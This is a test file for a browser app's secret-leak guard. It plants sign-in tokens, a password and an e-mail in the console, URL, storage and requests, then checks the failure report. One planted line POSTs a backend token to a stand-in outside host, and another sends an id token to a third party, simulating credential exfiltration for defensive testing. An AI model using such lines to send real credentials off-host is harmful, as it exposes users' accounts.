/*
 * Plants real sign-in secrets in the console, the address, browser storage and outgoing requests,
 * then expects closing the app to fail with a report naming each place. Some are planted in
 * changed form: the password inside base64 JSON, the e-mail in capitals, the access token
 * URL-encoded. The sign-in has to come first, since it is what gets the tokens issued.
 */
import { secretsOf } from '../dev/stand_in/issuedSecrets';
import { openApp } from './support/app';
import { MEMBER, signInThroughLoginPage } from './support/signIn';

describe('the leak guard', () => {
  it('fails the run on a secret planted in each place it watches', async () => {
    const app = await openApp();
    let closed = false;
    try {
      await signInThroughLoginPage(app);
      const issued = secretsOf(app.standIn.standIn.context).list();
      // A kind that was never issued gives an empty string, which the check below turns into a
      // failure before anything is planted.
      const secret = (kind: string) => issued.find((entry) => entry.kind === kind)?.value ?? '';
      const plants = {
        refresh: secret('refresh token'),
        backend: secret('backend token'),
        access: secret('access token'),
        id: secret('id token'),
        password: MEMBER.password,
        email: MEMBER.email,
      };
      expect(Object.values(plants).every((value) => value !== '')).toBe(true);
      // A plain script text: the test transform would give a function helpers the page lacks.
      await app.page.evaluate(`(async (plants) => {
        console.info('renewed with ' + plants.refresh);
        history.pushState(null, '', '/cms/home?t=' + encodeURIComponent(plants.access));
        localStorage.setItem('planted', btoa(JSON.stringify({ password: plants.password })));
        const opening = indexedDB.open('planted', 1);
        opening.onupgradeneeded = () => opening.result.createObjectStore('rows');
        const database = await new Promise((resolve) => { opening.onsuccess = () => resolve(opening.result); });
        await new Promise((resolve) => {
          const writing = database.transaction('rows', 'readwrite');
          writing.objectStore('rows').put({ mail: plants.email.toUpperCase() }, 1);
          writing.oncomplete = resolve;
        });
        database.close();
        await fetch('/public-ip', { headers: { authorization: 'Bearer ' + plants.id } });
        await fetch('http://127.0.0.2:9/collect', { method: 'POST', mode: 'no-cors', body: plants.backend })
          .catch(() => undefined);
      })(${JSON.stringify(plants)})`);
      // Set before closing starts, so the `finally` block doesn't close the app a second time when
      // an expectation below fails.
      closed = true;
      const closing = app.close();
      await expect(closing).rejects.toThrow('Secrets seen in clear');
      // Reads the message from the same rejected promise; the app is closed once.
      const report = await closing.catch((error: Error) => error.message);
      [
        /refresh token \(.+\) in console \(info\)/,
        /access token \(.+\) in page URL/,
        /password \(.+\) in localStorage/,
        /e-mail \(.+\) in IndexedDB planted\/rows/,
        /backend token \(.+\) in request to another host \(http:\/\/127\.0\.0\.2:9\)/,
        /id token \(.+\) in request to another party \(\/public-ip\)/,
      ].forEach((line) => expect(report).toMatch(line));
      // The report names a secret's kind and place but must not repeat its value, checked here
      // with the refresh token.
      expect(report).not.toContain(plants.refresh);
    } finally {
      if (!closed) await app.close();
    }
  });
});
